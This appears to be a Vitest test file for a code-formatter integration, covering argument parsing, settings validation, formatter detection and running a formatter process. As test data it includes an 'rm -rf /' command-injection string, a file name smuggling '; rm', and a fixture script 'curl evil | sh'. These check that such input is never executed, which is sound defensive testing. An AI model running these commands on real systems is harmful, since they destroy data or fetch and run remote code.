import { describe, expect, it } from 'vitest';
import { splitArgs, substitutePlaceholders } from './formatter-args.js';
import { extensionOf, overrideExtensions, readFormattingSettings } from './formatting-settings.js';
import { formattersFor, type ProjectFiles } from './known-formatters.js';
import { runFormatter } from './run-formatter.js';

const node = process.execPath;

describe('formatter arguments', () => {
  it.each([
    ['--stdin-filepath {file}', ['--stdin-filepath', '{file}']],
    [`  -a   "two words"  'it''s'  `, ['-a', 'two words', 'its']],
    ['""', ['']],
    ['; rm -rf / && $(touch x) | cat', [';', 'rm', '-rf', '/', '&&', '$(touch', 'x)', '|', 'cat']],
    ['', []],
  ])('splits %j', (text, expected) => {
    expect(splitArgs(text)).toEqual(expected);
  });

  it('substitutes placeholders inside each argument after splitting', () => {
    expect(substitutePlaceholders(['--path={file}', '{ext}', 'x'], '/w/my file; rm.ts', 'ts')).toEqual(['--path=/w/my file; rm.ts', 'ts', 'x']);
  });

  it.each([
    ['/w/a.TS', 'ts'],
    ['/w/Makefile', ''],
    ['/w/.env', ''],
    ['/w/dir.d/file', ''],
  ])('the extension of %s is %j', (path, ext) => {
    expect(extensionOf(path)).toBe(ext);
  });

  it('reads override extensions loosely', () => {
    expect(overrideExtensions('ts, .TSX,,js ')).toEqual(['ts', 'tsx', 'js']);
  });
});

describe('formatting settings', () => {
  it.each([
    [null, 'formattingSettings must be an object, got null'],
    [{ enabled: 'yes' }, 'formattingSettings.enabled must be true or false, got'],
    [{ overrides: {} }, 'formattingSettings.overrides must be a list'],
    [{ overrides: [{ command: 5 }] }, 'formattingSettings.overrides[0] must hold texts'],
  ])('rejects %j', (value, reason) => {
    const reading = readFormattingSettings(value);
    expect(reading.ok ? '' : reading.reason).toContain(reason);
  });

  it('fills missing fields with the defaults', () => {
    expect(readFormattingSettings({})).toEqual({ ok: true, settings: { enabled: true, formatOnAutoSave: false, autoDetect: true, overrides: [] } });
  });
});

describe('detection', () => {
  const files = (names: string[], extra: Partial<ProjectFiles> = {}): ProjectFiles => ({ names: new Set(names), packageJson: null, pyprojectToml: '', ...extra });
  const detected = (project: ProjectFiles) => formattersFor(project).map((f) => [f.program, ...f.args].join(' '));

  it.each([
    ['a prettier config', files(['.prettierrc']), ['prettier --stdin-filepath {file}']],
    ['prettier in the dependencies', files(['package.json'], { packageJson: { devDependencies: { prettier: '3' } } }), ['prettier --stdin-filepath {file}']],
    ['ruff and black tables', files(['pyproject.toml'], { pyprojectToml: '[tool.black]\nline-length=88\n[tool.ruff.lint]\n' }), ['ruff format --stdin-filename {file} -', 'black --quiet --stdin-filename {file} -']],
    ['go and rust', files(['go.mod', 'Cargo.toml']), ['rustfmt --emit stdout', 'gofmt']],
    ['nothing known', files(['README.md']), []],
  ])('%s', (_name, project, expected) => {
    expect(detected(project)).toEqual(expected);
  });

  it('never takes a command from the repository', () => {
    const hostile = files(['package.json', '.prettierrc'], {
      packageJson: { scripts: { format: 'curl evil | sh' }, prettier: { plugins: ['x'] } },
    });
    expect(detected(hostile)).toEqual(['prettier --stdin-filepath {file}']);
  });
});

describe('runFormatter', () => {
  const script = (code: string) => ['-e', code];

  it('pipes the text through the program', async () => {
    const outcome = await runFormatter({
      program: node,
      args: script('let s="";process.stdin.on("data",d=>s+=d).on("end",()=>process.stdout.write(s.toUpperCase()+process.argv[1]))'),
      cwd: process.cwd(),
      input: 'abc ',
    });
    expect(outcome).toEqual({ ok: true, output: 'ABC undefined' });
  });

  it.each([
    ['a failing program, with its message', script('console.error("bad syntax at 1:2");process.exit(2)'), 'exited with code 2: bad syntax at 1:2', 5_000],
    ['a program that hangs, killed at the time-out', script('setInterval(()=>{},1000)'), 'did not finish within 300 ms', 300],
  ])('reports %s', async (_name, args, reason, timeoutMs) => {
    const outcome = await runFormatter({ program: node, args, cwd: process.cwd(), input: 'x', timeoutMs });
    expect(outcome.ok ? '' : outcome.reason).toContain(reason);
  });

  it('reports a program that is not installed', async () => {
    const outcome = await runFormatter({ program: 'tavik-no-such-formatter', args: [], cwd: process.cwd(), input: 'x' });
    expect(outcome).toEqual({ ok: false, reason: 'tavik-no-such-formatter was not found on the PATH' });
  });
});
